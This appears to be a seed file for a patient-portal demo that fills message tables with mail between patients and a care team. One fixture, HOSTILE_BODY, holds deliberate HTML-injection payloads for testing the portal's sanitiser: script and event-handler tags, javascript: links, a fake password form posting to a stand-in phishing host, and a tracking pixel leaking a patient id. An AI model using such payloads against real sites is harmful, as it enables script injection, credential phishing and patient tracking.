/*
 * Fills the message tables with demo mail between three patients and the care team. Fixed messages
 * come first in Maria's lists and generated ones continue further back in time; seedMessages then
 * writes each message, its receivers and the account's own copy, in that order, because the later
 * rows point to the message. Two counters that live for the whole run supply the ids. The lists
 * run from newest to oldest, and the unread marking relies on that. Account, patient and practice
 * rows have to exist beforehand wherever foreign keys are enforced.
 */
import { SANDBOX_PRACTICE_ID } from '../appSettings';
import { DEMO_PATIENTS, DEMO_PROVIDERS } from './accounts';
import type { SeedContext } from './context';

// Secure messages between the patients and the care team. Each account keeps
// its own copy of a message for one patient (patient_messages); the folders are
// built from those copies: Inbox = received, Unread = received and unread,
// Sent = sent. Maria has enough for paging and search (an Inbox of more than
// 40), bodies with real formatting and hostile ones; Lucas has none.

export const MESSAGES_SCHEMA = `
CREATE TABLE messages (
  message_id INTEGER PRIMARY KEY,
  practice_id TEXT NOT NULL REFERENCES practices(practice_id),
  subject TEXT NOT NULL,
  -- An HTML fragment; {{API_ORIGIN}} stands for the API server's address as the request reached it.
  content TEXT NOT NULL,
  -- Local wall-clock time, YYYY-MM-DDTHH:MM:SS.
  sent_at TEXT NOT NULL,
  sender_id TEXT NOT NULL,
  sender_space TEXT NOT NULL,
  sender_name TEXT NOT NULL
);
CREATE TABLE message_receivers (
  message_id INTEGER NOT NULL REFERENCES messages(message_id),
  position INTEGER NOT NULL,
  member_id TEXT NOT NULL,
  member_space TEXT NOT NULL,
  member_name TEXT NOT NULL,
  PRIMARY KEY (message_id, position)
);
-- One account's copy of a message for one of its patients.
CREATE TABLE patient_messages (
  recipient_id INTEGER PRIMARY KEY,
  message_id INTEGER NOT NULL REFERENCES messages(message_id),
  account_id INTEGER NOT NULL REFERENCES accounts(account_id),
  patient_id TEXT NOT NULL REFERENCES patients(patient_id),
  practice_id TEXT NOT NULL REFERENCES practices(practice_id),
  folder TEXT NOT NULL CHECK (folder IN ('received', 'sent')),
  status TEXT NOT NULL CHECK (status IN ('0', '1'))
);
CREATE INDEX patient_messages_by_folder ON patient_messages(account_id, patient_id, practice_id, folder, status);
-- Who accepts messages from patients, as the practice's message service names them.
CREATE TABLE message_providers (
  member_id TEXT NOT NULL,
  practice_id TEXT NOT NULL REFERENCES practices(practice_id),
  prefix TEXT NOT NULL,
  full_name TEXT NOT NULL,
  position INTEGER NOT NULL,
  PRIMARY KEY (member_id, practice_id)
);
`;

/**
 * Seeding stores this mark unchanged inside the content, since the address is known only when a
 * request arrives. Whoever reads the content has to replace it, or the image in RESULTS_BODY will
 * not load.
 */
export const API_ORIGIN_MARK = '{{API_ORIGIN}}';

/** The care team as messages name them. Kim has no photo; Whitfield is not on the provider list at all. */
const TEAM = {
  brooks: { id: DEMO_PROVIDERS.brooks, prefix: 'Dr', name: 'Helen Brooks' },
  siddiqui: { id: DEMO_PROVIDERS.siddiqui, prefix: 'Dr', name: 'Omar Siddiqui' },
  kim: { id: DEMO_PROVIDERS.kim, prefix: 'Dr', name: 'Grace Kim' },
  // A nurse practitioner without a title; she accepts messages but has no photo.
  okafor: { id: '506', prefix: '', name: 'Ngozi Okafor' },
  // The triage nurse writes to patients but does not take messages, so a reply cannot preset her.
  whitfield: { id: '504', prefix: '', name: 'Dana Whitfield' },
} as const;

/**
 * Limits from, to and cc to keys of TEAM, so the lookups by member below cannot miss.
 */
type Member = keyof typeof TEAM;

/**
 * The order here is the order of the stored provider list, with positions 1 to 4. Whitfield is
 * left out on purpose, although she appears as a sender.
 */
const ACCEPTS_MESSAGES: Member[] = ['brooks', 'siddiqui', 'kim', 'okafor'];

/**
 * Gives the display name stored with senders and receivers. The full stop is added here because
 * the prefixes are kept without one: Brooks becomes "Dr. Helen Brooks".
 */
function teamName(member: Member): string {
  const { prefix, name } = TEAM[member];
  // An empty prefix counts as false, so Okafor becomes "Ngozi Okafor" without a leading ". ".
  return prefix ? `${prefix}. ${name}` : name;
}

/**
 * These numbers must equal the account_id values of the seeded accounts. The family account holds
 * the mail of both Maria and Sofia, the single one that of John.
 */
const ACCOUNT = { family: 1, single: 2 };

/**
 * One shape for both directions. The type does not force a choice between from and to: a received
 * message without from falls back to Brooks, and a sent one without to is stored with no
 * receivers.
 */
interface DemoMessage {
  subject: string;
  content: string;
  /** Days before today, and the time of day; or, for the latest ones, minutes before the seed ran. */
  daysAgo: number;
  /**
   * Local time on a 24-hour clock. It is ignored when minutesAgo is set, which is why those
   * entries carry [0, 0].
   */
  at: [hour: number, minute: number];
  minutesAgo?: number;
  /** Received from a team member, or sent by the patient to members. */
  from?: Member;
  /**
   * The order matters: the first member becomes receiver 1.
   */
  to?: Member[];
  /** Further receivers of a received message besides the patient. */
  cc?: Member[];
  /**
   * Has an effect on received messages only; sent copies are stored as read.
   */
  unread?: boolean;
}

/**
 * Holds a table, an ordered list, an image and a link, so one message covers several kinds of
 * formatting. The "less than" sign in the LDL row has to stay written as &lt; because this is
 * HTML.
 */
const RESULTS_BODY = `<p>Dear Maria,</p>
<p>Your blood tests from last week are back. Most values are <strong>within the normal range</strong>; two need a follow-up:</p>
<table border="1" cellpadding="4">
  <thead><tr><th>Test</th><th>Result</th><th>Reference</th></tr></thead>
  <tbody>
    <tr><td>HbA1c</td><td><b>6.9 %</b></td><td>4.0 – 5.6 %</td></tr>
    <tr><td>LDL cholesterol</td><td>128 mg/dL</td><td>&lt; 100 mg/dL</td></tr>
    <tr><td>TSH</td><td>2.1 mIU/L</td><td>0.4 – 4.0 mIU/L</td></tr>
  </tbody>
</table>
<p>What I suggest for the next three months:</p>
<ol>
  <li>Keep taking metformin <em>twice daily with meals</em>.</li>
  <li>Walk at least 30 minutes on five days a week.</li>
  <li>Book a fasting lipid panel for early next quarter.</li>
</ol>
<p>Your trend since last spring:</p>
<p><img src="${API_ORIGIN_MARK}/api/images/hba1c-trend.png" alt="HbA1c trend chart" width="240" height="120"></p>
<p>More about the numbers: <a href="https://medlineplus.gov/a1c.html">the A1C test explained</a>.</p>
<p>Best regards,<br>Dr. Helen Brooks</p>`;

// Each of these must show as text or harmless formatting, and none may run anything.
const HOSTILE_BODY = `<p>Please rate your last visit.</p>
<script>window.__hostile = 'script tag'</script>
<img src="x" onerror="window.__hostile = 'onerror'">
<p onclick="window.__hostile = 'onclick'">Tap here to start the survey.</p>
<a href="javascript:window.__hostile = 'javascript link'">Open the survey</a>
<form action="https://phish.example/steal"><p>Confirm your password:</p><input type="password" name="password"><button>Sign in</button></form>
<style>ion-app { display: none !important; }</style>
<svg width="10" height="10" onload="window.__hostile = 'svg onload'"><circle r="5"></circle></svg>
<iframe src="javascript:parent.__hostile = 'frame'"></iframe>
<div style="position: fixed; top: 0; left: 0; right: 0; bottom: 0; z-index: 9999; background: #fff">Session expired. Please sign in again.</div>
<img src="https://tracker.example/pixel.gif?patient=80000001" alt="" width="1" height="1">
<p>Thank you for your feedback!</p>`;

/**
 * Newest first, from 25 minutes to 12 days ago. The generated messages start from day 12, so
 * moving an entry further back than that would break the order. The message with an empty subject
 * is deliberate: the column forbids NULL but accepts an empty string.
 */
const MARIA_SPECIAL: DemoMessage[] = [
  {
    subject: 'Your lab results are ready',
    content: RESULTS_BODY,
    daysAgo: 0,
    at: [0, 0],
    minutesAgo: 25,
    from: 'brooks',
    unread: true,
  },
  {
    subject: 'Quick survey about your visit',
    content: HOSTILE_BODY,
    daysAgo: 1,
    at: [16, 5],
    from: 'whitfield',
    unread: true,
  },
  {
    subject: 'Cardiology referral',
    content:
      '<p>Maria, I have asked Dr. Siddiqui to see you about the palpitations.</p><p>He is copied on this message; either of us can answer your questions.</p>',
    daysAgo: 3,
    at: [11, 20],
    from: 'brooks',
    cc: ['siddiqui'],
    unread: true,
  },
  {
    subject: '',
    content: '<p>Just checking in after your flu shot. Any soreness should be gone within two days.</p>',
    daysAgo: 6,
    at: [9, 0],
    from: 'okafor',
  },
  {
    subject: 'Re: Medication question',
    content: '<p>Yes, you can take the omeprazole and the metformin at the same time.</p>',
    daysAgo: 9,
    at: [14, 30],
    from: 'siddiqui',
  },
  {
    subject: 'School vaccination forms',
    content: "<p>The forms for Sofia's school are ready at the front desk.</p>",
    daysAgo: 12,
    at: [10, 15],
    from: 'kim',
  },
];

/**
 * Newest first as well, ending at day 40, where the generated sent messages take over. Some of
 * these pair up with received ones: the question of day 10 is answered on day 9.
 */
const MARIA_SENT: DemoMessage[] = [
  {
    subject: 'Question about my results',
    content: '<div>Should I fast before the lipid panel?<br></div>',
    daysAgo: 0,
    at: [0, 0],
    minutesAgo: 12,
    to: ['brooks'],
  },
  {
    subject: 'Palpitations at night',
    content: '<div>They happen mostly after 10 pm, two or three times a week.</div>',
    daysAgo: 2,
    at: [21, 10],
    to: ['brooks', 'siddiqui'],
  },
  {
    subject: 'Medication question',
    content: '<div>Can I take omeprazole with metformin?</div>',
    daysAgo: 10,
    at: [8, 0],
    to: ['siddiqui'],
  },
  {
    subject: 'Sofia has a rash',
    content: '<div>A red rash on her arms since yesterday.</div>',
    daysAgo: 25,
    at: [7, 40],
    to: ['kim'],
  },
  {
    subject: 'Flu shot appointment',
    content: '<div>Is Thursday afternoon possible?</div>',
    daysAgo: 40,
    at: [12, 0],
    to: ['okafor'],
  },
];

/**
 * Pairs of subject and text, used in turn. Adding or removing one changes where the numbered
 * repeats begin.
 */
const TOPICS = [
  [
    'Appointment reminder',
    'Your appointment is coming up. Please arrive ten minutes early and bring your insurance card.',
  ],
  ['Prescription renewed', 'Your prescription has been renewed and sent to your pharmacy.'],
  ['Blood pressure log', 'Thank you for sending your readings. They look stable; keep measuring twice a week.'],
  ['Physical therapy plan', 'Here is the exercise plan we discussed. Start slowly and stop if anything hurts.'],
  ['Insurance pre-authorisation', 'We have received the approval from your insurer for the MRI.'],
  ['Vaccination record', 'Your vaccination record has been updated with the tetanus booster.'],
  ['Diet recommendations', 'As discussed, try to keep added sugar under 25 g a day.'],
  ['Sleep study results', 'The sleep study shows mild sleep apnoea. We should talk about the options.'],
  ['Follow-up visit', 'Please schedule a follow-up visit in about six weeks.'],
  ['Allergy test', 'The allergy panel shows a reaction to grass pollen and dust mites.'],
  ['Billing question answered', 'The billing office has corrected the duplicate charge.'],
  ['Holiday opening hours', 'The clinic closes at noon on the day before the holiday.'],
] as const;

/**
 * Makes count messages, each older than the one before, with the first already older than
 * startDay. The usual gap is 2 to 7 days, and the last four gaps are 120 days each. With a count
 * of 4 only the long gaps apply: Sofia's messages start from day 1 and fall on days 121, 241, 361
 * and 481.
 */
function generatedMessages(ctx: SeedContext, count: number, startDay: number): DemoMessage[] {
  // Includes Whitfield, unlike ACCEPTS_MESSAGES, so some generated messages may come from someone
  // who cannot be written to.
  const senders: Member[] = ['brooks', 'siddiqui', 'kim', 'okafor', 'whitfield'];
  const list: DemoMessage[] = [];
  let daysAgo = startDay;
  for (let i = 0; i < count; i++) {
    const [topic, text] = TOPICS[i % TOPICS.length];
    // Counts the passes through TOPICS. With 12 topics, message 12 starts the second pass and is
    // titled "Appointment reminder (2)", which keeps the subjects distinct.
    const round = Math.floor(i / TOPICS.length);
    // The last few go back further than a year, so that some show their year.
    daysAgo += count - i <= 4 ? 120 : 2 + Math.floor(ctx.random() * 6);
    const from = senders[Math.floor(ctx.random() * senders.length)];
    const items = ['Bring your medication list.', 'Write down your questions.', 'Call us if anything changes.'];
    // The hour falls between 8 and 16 and the minute between 0 and 59, so generated mail carries
    // office hours.
    list.push({
      subject: round === 0 ? topic : `${topic} (${round + 1})`,
      content: `<p>${text}</p><ul>${items.map((item) => `<li>${item}</li>`).join('')}</ul><p>${teamName(from)}</p>`,
      daysAgo,
      at: [8 + Math.floor(ctx.random() * 9), Math.floor(ctx.random() * 60)],
      from,
    });
  }
  return list;
}

/**
 * Everything one account holds for one patient. A patient without an entry, such as Lucas, has
 * empty folders.
 */
interface PatientMail {
  account: number;
  patient: string;
  /**
   * Used as the receiver's name on received mail and as the sender's name on sent mail.
   */
  name: string;
  /**
   * Must be newest first, since unreadCount marks entries from the front of the list.
   */
  received: DemoMessage[];
  sent: DemoMessage[];
  /** Received messages marked unread beyond those flagged, the newest first. */
  unreadCount?: number;
}

function pad(n: number): string {
  return String(n).padStart(2, '0');
}

/**
 * Produces the text for sent_at. It reads the local parts of the date; toISOString would give UTC
 * and could shift the hour or even the day.
 */
function wallClock(ctx: SeedContext, message: DemoMessage): string {
  const [hour, minute] = message.at;
  // setHours returns a number of milliseconds, hence the new Date around it. With minutesAgo the
  // day follows from the clock: 25 minutes before 00:10 is 23:45 on the previous day.
  const day =
    message.minutesAgo === undefined
      ? new Date(ctx.day(-message.daysAgo).setHours(hour, minute))
      : new Date(Date.now() - message.minutesAgo * 60_000);
  // getMonth counts from 0, so 1 is added. The seconds are always written as 00.
  return (
    `${day.getFullYear()}-${pad(day.getMonth() + 1)}-${pad(day.getDate())}` +
    `T${pad(day.getHours())}:${pad(day.getMinutes())}:00`
  );
}

/**
 * Expects empty message tables: the ids are fixed, so a second run on the same database would
 * collide with the primary keys.
 */
export function seedMessages(ctx: SeedContext): void {
  const { db } = ctx;
  const provider = db.prepare(
    'INSERT INTO message_providers (member_id, practice_id, prefix, full_name, position) VALUES (?, ?, ?, ?, ?)',
  );
  ACCEPTS_MESSAGES.forEach((member, position) => {
    const { id, prefix, name } = TEAM[member];
    // Prefix and name go into separate columns here, so the prefix stays without its full stop;
    // teamName is used only for the message rows.
    provider.run(id, SANDBOX_PRACTICE_ID, prefix, name, position + 1);
  });

  const message = db.prepare(
    `INSERT INTO messages (message_id, practice_id, subject, content, sent_at, sender_id, sender_space, sender_name)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  const receiver = db.prepare(
    `INSERT INTO message_receivers (message_id, position, member_id, member_space, member_name) VALUES (?, ?, ?, ?, ?)`,
  );
  const copy = db.prepare(
    `INSERT INTO patient_messages (recipient_id, message_id, account_id, patient_id, practice_id, folder, status)
     VALUES (?, ?, ?, ?, ?, ?, ?)`,
  );

  // Raised before use, so the first message is 70001. Both counters go up once per message, which
  // keeps recipient_id exactly 20000 above message_id.
  let messageId = 70000;
  let recipientId = 90000;
  // All lists are built before the first message is written, and the generators draw from
  // ctx.random in this order. Maria gets 6 fixed and 52 generated messages, so her Inbox holds 58.
  const mail: PatientMail[] = [
    {
      account: ACCOUNT.family,
      patient: DEMO_PATIENTS.maria,
      name: 'Maria Alvarez',
      received: [...MARIA_SPECIAL, ...generatedMessages(ctx, 52, 12)],
      sent: [...MARIA_SENT, ...generatedSent(ctx, 8, 40)],
    },
    {
      account: ACCOUNT.family,
      patient: DEMO_PATIENTS.sofia,
      name: 'Sofia Alvarez',
      received: generatedMessages(ctx, 4, 1),
      sent: [],
      unreadCount: 2,
    },
    {
      account: ACCOUNT.single,
      patient: DEMO_PATIENTS.john,
      name: 'John Carter',
      received: generatedMessages(ctx, 14, 0),
      sent: generatedSent(ctx, 2, 5),
      unreadCount: 12,
    },
  ];

  for (const { account, patient, name, received, sent, unreadCount = 0 } of mail) {
    received.forEach((demo, index) => {
      messageId += 1;
      const from = TEAM[demo.from ?? 'brooks'];
      message.run(
        messageId,
        SANDBOX_PRACTICE_ID,
        demo.subject,
        demo.content,
        wallClock(ctx, demo),
        from.id,
        SANDBOX_PRACTICE_ID,
        teamName(demo.from ?? 'brooks'),
      );
      // The patient is always receiver 1 and copied members follow from 2. In the cardiology
      // referral Maria is 1 and Siddiqui is 2.
      receiver.run(messageId, 1, patient, SANDBOX_PRACTICE_ID, name);
      (demo.cc ?? []).forEach((member, position) =>
        receiver.run(messageId, position + 2, TEAM[member].id, SANDBOX_PRACTICE_ID, teamName(member)),
      );
      // Either condition is enough. Maria has no unreadCount, so only her three flagged messages
      // are unread; for Sofia, a count of 2 marks the entries at index 0 and 1.
      const unread = demo.unread === true || index < unreadCount;
      recipientId += 1;
      // Status '0' means unread and '1' read. Only the patient's account gets a copy; copied
      // members appear just as receivers.
      copy.run(recipientId, messageId, account, patient, SANDBOX_PRACTICE_ID, 'received', unread ? '0' : '1');
    });
    // For sent mail the roles swap: the patient is the sender and the members are numbered from 1,
    // with no place kept for the patient.
    for (const demo of sent) {
      messageId += 1;
      message.run(
        messageId,
        SANDBOX_PRACTICE_ID,
        demo.subject,
        demo.content,
        wallClock(ctx, demo),
        patient,
        SANDBOX_PRACTICE_ID,
        name,
      );
      (demo.to ?? []).forEach((member, position) =>
        receiver.run(messageId, position + 1, TEAM[member].id, SANDBOX_PRACTICE_ID, teamName(member)),
      );
      recipientId += 1;
      copy.run(recipientId, messageId, account, patient, SANDBOX_PRACTICE_ID, 'sent', '1');
    }
  }
}

/**
 * Reuses the subjects and times of generatedMessages and drops its senders and bodies, so the
 * dates follow the same gaps. John's two sent messages start from day 5 and fall on days 125 and
 * 245.
 */
function generatedSent(ctx: SeedContext, count: number, startDay: number): DemoMessage[] {
  // Only members who accept messages, so Whitfield is missing. They take turns: Maria's 8
  // generated messages give each of the four two.
  const team: Member[] = ['brooks', 'siddiqui', 'kim', 'okafor'];
  return generatedMessages(ctx, count, startDay).map(({ subject, daysAgo, at }, i) => ({
    subject: `Question: ${subject.toLowerCase()}`,
    content: '<div>Could you tell me a little more about this?</div>',
    daysAgo,
    at,
    to: [team[i % team.length]],
  }));
}
